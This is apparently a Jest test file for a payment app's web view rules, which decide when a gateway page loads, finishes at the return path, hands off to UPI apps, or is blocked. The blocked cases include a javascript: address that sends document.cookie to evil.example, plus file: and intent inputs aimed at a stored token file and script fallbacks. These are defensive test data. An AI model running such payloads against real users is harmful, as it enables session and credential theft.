import {
  classifyGatewayNavigation,
  isUpiHandoff,
  resolveIntentUri,
  type GatewayNavigation,
} from '@/purchase/gatewayRules';

const LOAD: GatewayNavigation = { kind: 'load' };
const FINISHED: GatewayNavigation = { kind: 'finished' };
const BLOCKED: GatewayNavigation = { kind: 'blocked' };
const external = (url: string): GatewayNavigation => ({ kind: 'external', url });
const redirect = (url: string): GatewayNavigation => ({ kind: 'redirect', url });

const UPI_REQUEST = 'pay?pa=quillmere@upi&pn=Quillmere%20Dozo&am=5296.00&cu=INR';
const RETURN = 'https://api.shop.example/orders/dax/return';

describe('classifyGatewayNavigation', () => {
  it.each<[string, string | null | undefined, GatewayNavigation]>([
    ['the gateway page itself', 'https://secure.gateway.example/pay/ab12', LOAD],
    ['the return path', RETURN, FINISHED],
    [
      'the return path on another host, with a query',
      'http://10.0.2.2:8787/orders/dax/return/?ref=9',
      FINISHED,
    ],
    ['the return path with a fragment', 'https://pay.example/orders/dax/return#done', FINISHED],
    [
      'a path that only begins with the return path',
      'https://pay.example/orders/dax/returned',
      FINISHED,
    ],
    ['the scheme in capitals', 'HTTPS://api.shop.example/orders/dax/return', FINISHED],
    ['a single slash after the colon', 'https:/orders/dax/return?status=success', FINISHED],
    ['white space around it', '  https://x.example/orders/dax/return  ', FINISHED],
    ['a capital letter in the path', 'https://api.shop.example/Orders/dax/return', LOAD],
    ['the path only in the query', 'https://gw.example/next?to=/orders/dax/return', LOAD],
    ['a host and no path', 'http://api.shop.example', LOAD],
    [
      'the return path under a scheme that is not the web',
      'ftp://x.example/orders/dax/return',
      external('ftp://x.example/orders/dax/return'),
    ],
    ['a relative address', '/orders/dax/return', LOAD],
    ['a relative address without a slash', 'next-step?bank=hdfc', LOAD],
    ['an empty address', '', LOAD],
    ['a blank address', '   ', LOAD],
    ['no address', undefined, LOAD],
    ['about:blank', 'about:blank', LOAD],
    ['a data address', 'data:text/html,<p>Redirecting</p>', LOAD],
    ['a blob address', 'blob:https://gw.example/5b1c', LOAD],
  ])('%s', (_, address, verdict) => {
    expect(classifyGatewayNavigation(address)).toEqual(verdict);
  });

  it.each(['upi', 'tez', 'phonepe', 'paytmmp', 'gpay', 'bhim', 'credpay', 'UPI'])(
    'hands a %s address to the UPI app',
    (scheme) => {
      const address = `${scheme}://${UPI_REQUEST}`;
      expect(classifyGatewayNavigation(address)).toEqual(external(address));
      expect(isUpiHandoff(address)).toBe(true);
    },
  );

  it.each(['tel:+911234567890', 'mailto:help@shop.example', 'hdfcbank://auth?txn=8'])(
    'hands %s to another app, not as a UPI hand-off',
    (address) => {
      expect(classifyGatewayNavigation(address)).toEqual(external(address));
      expect(isUpiHandoff(address)).toBe(false);
    },
  );

  describe('intent addresses', () => {
    it.each<[string, string, GatewayNavigation]>([
      [
        'a scheme and a payment request: the UPI address, query kept',
        `intent://${UPI_REQUEST}#Intent;scheme=upi;package=in.bank.app;end`,
        external(`upi://${UPI_REQUEST}`),
      ],
      [
        'an https fallback and no scheme: loaded in the page, decoded',
        'intent://pay#Intent;package=in.bank.app;S.browser_fallback_url=https%3A%2F%2Fbank.example%2Fpay%3Fid%3D4;end',
        redirect('https://bank.example/pay?id=4'),
      ],
      [
        'a fallback under the return path',
        'intent://pay#Intent;S.browser_fallback_url=https%3A%2F%2Fapi.shop.example%2Forders%2Fdax%2Freturn;end',
        FINISHED,
      ],
      [
        'a fallback with a malformed escape: used as written',
        'intent://pay#Intent;S.browser_fallback_url=https://bank.example/p%zz;end',
        redirect('https://bank.example/p%zz'),
      ],
      [
        'the later of two scheme pieces',
        'INTENT://pay?am=1#Intent;scheme=tel;scheme=upi;end',
        external('upi://pay?am=1'),
      ],
      [
        'a scheme but no target: the fallback',
        'intent:#Intent;scheme=upi;S.browser_fallback_url=https%3A%2F%2Fgw.example%2Fupi;end',
        redirect('https://gw.example/upi'),
      ],
    ])('%s', (_, address, verdict) => {
      expect(classifyGatewayNavigation(address)).toEqual(verdict);
    });

    it.each([
      [
        'neither a scheme with a target nor a fallback',
        'intent://pay#Intent;package=in.bank.app;end',
      ],
      ['no "#"', 'intent://pay?am=1'],
    ])('with %s goes to another app as it is', (_, address) => {
      expect(classifyGatewayNavigation(address)).toEqual(external(address));
    });

    it('counts as a UPI hand-off once resolved', () => {
      const address = `intent://${UPI_REQUEST}#Intent;scheme=upi;end`;
      expect(isUpiHandoff(resolveIntentUri(address))).toBe(true);
    });
  });

  describe('addresses that could reach the phone or run script', () => {
    it.each([
      ['a file address', 'file:///data/data/app/shared_prefs/tokens.xml'],
      ['a file address in capitals', ' FILE:///sdcard/Download/statement.pdf'],
      ['a script address', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
      ['a script address in mixed case', 'JavaScript:alert(1)'],
      ['a content address', 'content://com.android.providers.media/external/images/1'],
      [
        'an intent naming the content scheme',
        'intent://media/external/images/1#Intent;scheme=content;end',
      ],
      ['an intent naming the file scheme', 'intent:///sdcard/x.html#Intent;scheme=file;end'],
      [
        'an intent falling back to a script address',
        'intent://x#Intent;S.browser_fallback_url=javascript%3Aalert(document.domain);end',
      ],
      [
        'an intent falling back to a file address',
        'intent://x#Intent;S.browser_fallback_url=file%3A%2F%2F%2Fdata%2Fx;end',
      ],
    ])('%s is neither loaded nor handed off', (_, address) => {
      expect(classifyGatewayNavigation(address)).toEqual(BLOCKED);
    });
  });
});

describe('isUpiHandoff', () => {
  it.each([
    ['  upi://pay?pa=x@y', true],
    ['https://upi.example/pay', false],
    ['upi', false],
    ['', false],
  ])('%p is %p', (address, upi) => {
    expect(isUpiHandoff(address)).toBe(upi);
  });
});
